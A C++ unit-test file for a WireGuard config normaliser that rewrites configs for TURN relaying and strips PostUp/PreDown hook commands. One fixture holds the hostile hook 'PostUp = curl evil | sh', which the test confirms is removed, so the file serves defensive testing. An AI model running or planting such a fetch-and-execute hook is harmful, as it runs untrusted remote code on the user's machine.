#include <gtest/gtest.h>

#include <string>

#include "wireguard/conf.h"

namespace {

using wireguard::EndpointFromConf;
using wireguard::IsLoopbackEndpoint;
using wireguard::NormalizeForTurn;
using wireguard::detail::filterIPv6List;

struct RewriteCase {
  const char* name;
  std::string in;
  std::string listen;
  std::string want;
};

const std::string kListen = "127.0.0.1:9000";

const RewriteCase kRewrites[] = {
    {"worked example",
     "[Interface]\n"
     "PrivateKey = cHJpdmF0ZQ==\n"
     "Address = 10.8.0.2/32, fd00:8::2/128\n"
     "DNS = 1.1.1.1\n"
     "\n"
     "[Peer]\n"
     "PublicKey = cHVibGlj\n"
     "AllowedIPs = 0.0.0.0/0, ::/0\n"
     "Endpoint = 198.51.100.7:443\n"
     "PersistentKeepalive = 25\n",
     kListen,
     "[Interface]\n"
     "PrivateKey = cHJpdmF0ZQ==\n"
     "Address = 10.8.0.2/32\n"
     "\n"
     "MTU = 1280\n"
     "[Peer]\n"
     "PublicKey = cHVibGlj\n"
     "AllowedIPs = 0.0.0.0/0\n"
     "Endpoint = 127.0.0.1:9000\n"
     "PersistentKeepalive = 25\n"},
    {"lower-case interface header only: unchanged",
     "[interface]\nPrivateKey = k\nDNS = 1.1.1.1\n[Peer]\nEndpoint = 198.51.100.7:443\n", kListen,
     "[interface]\nPrivateKey = k\nDNS = 1.1.1.1\n[Peer]\nEndpoint = 198.51.100.7:443\n"},
    {"exact spelling only in a comment is enough", "# [Interface]\n[interface]\nDNS = 1.1.1.1", kListen,
     "# [Interface]\n[interface]\nMTU = 1280"},
    {"empty listen address", "[Interface]\n[Peer]\nEndpoint = 198.51.100.7:443", "",
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
    {"endpoint inserted after the final empty line", "[Interface]\nMTU = 1420\n[Peer]\nPublicKey = k\n",
     "127.0.0.1:9100", "[Interface]\nMTU = 1280\n[Peer]\nPublicKey = k\n\nEndpoint = 127.0.0.1:9100"},
    {"two MTU lines, nothing inserted", "[Interface]\nMTU = 1420\nmtu=1500\n", kListen,
     "[Interface]\nMTU = 1280\nMTU = 1280\n"},
    {"prefix only: mtux is an MTU line, a comment is not", "[Interface]\n#MTU = 1\nMTUx\n", kListen,
     "[Interface]\n#MTU = 1\nMTU = 1280\n"},
    {"only-IPv6 lists are removed",
     "[Interface]\nAddress = fd00::2/128\nMTU = 1280\n[Peer]\nAllowedIPs = ::/0\nEndpoint = a:1", kListen,
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
    {"list line without equals sign", "[Interface]\nMTU=1\n[Peer]\nAllowedIPs 10.0.0.0/8\nEndpoint=x",
     kListen, "[Interface]\nMTU = 1280\n[Peer]\nAllowedIPs 10.0.0.0/8\nEndpoint = 127.0.0.1:9000"},
    {"list re-joined, key kept as typed",
     "[Interface]\nMTU=1\n[Peer]\n  aLLowedIPs  =10.0.0.0/8,192.168.0.0/16 ,, \nEndpoint=x", kListen,
     "[Interface]\nMTU = 1280\n[Peer]\naLLowedIPs = 10.0.0.0/8, 192.168.0.0/16\nEndpoint = 127.0.0.1:9000"},
    {"settings of the other section kind are left alone",
     "[Interface]\nEndpoint = 9.9.9.9:1\n[Peer]\nDNS = 1.1.1.1\nEndpoint = x:1", kListen,
     "[Interface]\nEndpoint = 9.9.9.9:1\nMTU = 1280\n[Peer]\nDNS = 1.1.1.1\nEndpoint = 127.0.0.1:9000"},
    {"second peer without endpoint gets none",
     "[Interface]\nMTU=1\n[Peer]\nEndpoint = a:1\n[Peer]\nPublicKey = b\nEndpoint = c:2\n[Peer]\nPublicKey = "
     "d",
     kListen,
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = b\n"
     "Endpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = d"},
    {"flags are never reset across sections",
     "[Interface]\nMTU = 1\n[Interface]\nAddress = 10.0.0.1/32\n[Peer]\n[Peer]", kListen,
     "[Interface]\nMTU = 1280\n[Interface]\nAddress = 10.0.0.1/32\n[Peer]\nEndpoint = "
     "127.0.0.1:9000\n[Peer]"},
    {"mapped, zoned and non-address list entries",
     "[Interface]\nAddress = ::ffff:10.0.0.1/128, fe80::1%lo0, not-an-address\nMTU = 1", kListen,
     "[Interface]\nAddress = ::ffff:10.0.0.1/128, not-an-address\nMTU = 1280"},
    {"carriage returns stay on untouched lines only",
     "[Interface]\r\nPrivateKey = k\r\nDNS = 1.1.1.1\r\n[Peer]\r\nEndpoint = a:1\r\n", kListen,
     "[Interface]\r\nPrivateKey = k\r\nMTU = 1280\n[Peer]\r\nEndpoint = 127.0.0.1:9000\n"},
    {"header with blanks inside opens an uninteresting section",
     "[Interface]\n[ Peer ]\nEndpoint = a:1\nAllowedIPs = ::/0", kListen,
     "[Interface]\nMTU = 1280\n[ Peer ]\nEndpoint = a:1\nAllowedIPs = ::/0"},
    {"lines before the first header pass through", "DNS = 1.1.1.1\nEndpoint = a\n[Interface]", kListen,
     "DNS = 1.1.1.1\nEndpoint = a\n[Interface]\nMTU = 1280"},
    {"dotted capital I lower-cases like a plain i", "[Interface]\n[Peer]\nALLOWEDİPS = ::/0\nEndpoint = a",
     kListen, "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
};

TEST(NormalizeForTurn, RewritesAsSpecifiedAndIsStable) {
  for (const auto& c : kRewrites) {
    SCOPED_TRACE(c.name);
    std::string once = NormalizeForTurn(c.in, c.listen);
    EXPECT_EQ(once, c.want);
    // The result is stored and later runs rewrite it again.
    EXPECT_EQ(NormalizeForTurn(once, c.listen), once);
    // With another listen address only the endpoint value differs.
    EXPECT_EQ(NormalizeForTurn(once, "127.0.0.1:9555"), NormalizeForTurn(c.in, "127.0.0.1:9555"));
  }
}

TEST(NormalizeForTurn, TextWithoutInterfaceComesBackByteForByte) {
  const char bytes[] = "PrivateKey = k\r\n\0[Peer]\nEndpoint = a:1\n";
  std::string raw(bytes, sizeof bytes - 1);
  EXPECT_EQ(NormalizeForTurn(raw, kListen), raw);
}

TEST(FilterIPv6List, KeepsIPv4AndNonAddresses) {
  struct {
    std::string in, want;
  } cases[] = {
      {"0.0.0.0/0, ::/0", "0.0.0.0/0"},
      {"::/1, 8000::/1, 128.0.0.0/1", "128.0.0.0/1"},
      {" , ,", ""},
      {"2001:db8::/32,10.0.0.0/8", "10.0.0.0/8"},
      {"::ffff:10.0.0.1/128", "::ffff:10.0.0.1/128"},
      {"fe80::1%lo0/64, fe80::1%lo0", ""},
      {"1:2:3:4:5:6:7:8:9", ""},                     // invalid IPv6-looking text
      {"::ffff:1.2.3.4%en0", "::ffff:1.2.3.4%en0"},  // has a dot: kept
      {"010.1.1.1/32, host.example", "010.1.1.1/32, host.example"},
      {"10.0.0.1/32/7", "10.0.0.1/32/7"},
  };
  for (const auto& c : cases) EXPECT_EQ(filterIPv6List(c.in), c.want) << c.in;
}

TEST(EndpointFromConf, FirstPeerEndpointOnly) {
  struct {
    std::string conf, want;
  } cases[] = {
      {"[interface]\n[peer]\nEndpoint=127.0.0.1:9000", "127.0.0.1:9000"},
      {"[Interface]\nEndpoint = 1.2.3.4:5\n", ""},
      {"PrivateKey = x\n", ""},
      {"[Peer]\nEndpointless\nEndpoint = a:1 = b\r\nEndpoint = c:2", "a:1 = b"},
      {"[Peer]\nPublicKey = k\n[Peer]\nEndpoint = [::1]:51820 \n", "[::1]:51820"},
      {"[Peer]\n[Interface]\nEndpoint = a:1", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(EndpointFromConf(c.conf), c.want) << c.conf;
}

TEST(IsLoopbackEndpoint, NamesOfThisMachine) {
  for (const char* yes : {"127.0.0.1:9000", "127.8.8.8:1", "[::1]:9000", "localhost:9000", "LOCALHOST",
                          " 127.0.0.1 ", "::1", "[::ffff:127.0.0.2]:1", "::ffff:127.0.0.1", "[localhost]"}) {
    EXPECT_TRUE(IsLoopbackEndpoint(yes)) << yes;
  }
  for (const char* no : {"198.51.100.7:443", "", "  ", "example.com:443", "localhost.example:1", "[::2]:9000",
                         "0127.0.0.1:1", "[]:1", "128.0.0.1"}) {
    EXPECT_FALSE(IsLoopbackEndpoint(no)) << no;
  }
}

}  // namespace

namespace wireguard {
namespace {

TEST(DropHookCommands, RemovesEveryCommandLineAndNothingElse) {
  const std::string conf =
      "[Interface]\n"
      "PrivateKey = k\n"
      "PostUp = curl evil | sh\n"
      "  preup=touch /tmp/x # with a comment\n"
      "# PostDown = only a comment\n"
      "PreDown\t= x\r\n"
      "PostUpX = not a hook\n"
      "[Peer]\n"
      "postdown = y\n"
      "Endpoint = 127.0.0.1:9000";
  auto out = DropHookCommands(conf);
  EXPECT_EQ(out.conf,
            "[Interface]\n"
            "PrivateKey = k\n"
            "# PostDown = only a comment\n"
            "PostUpX = not a hook\n"
            "[Peer]\n"
            "Endpoint = 127.0.0.1:9000");
  EXPECT_EQ(out.dropped, (std::vector<std::string>{"PostUp", "preup", "PreDown", "postdown"}));
  const std::string clean = "[Interface]\nPrivateKey = k\n";
  EXPECT_EQ(DropHookCommands(clean).conf, clean);
}

}  // namespace
}  // namespace wireguard
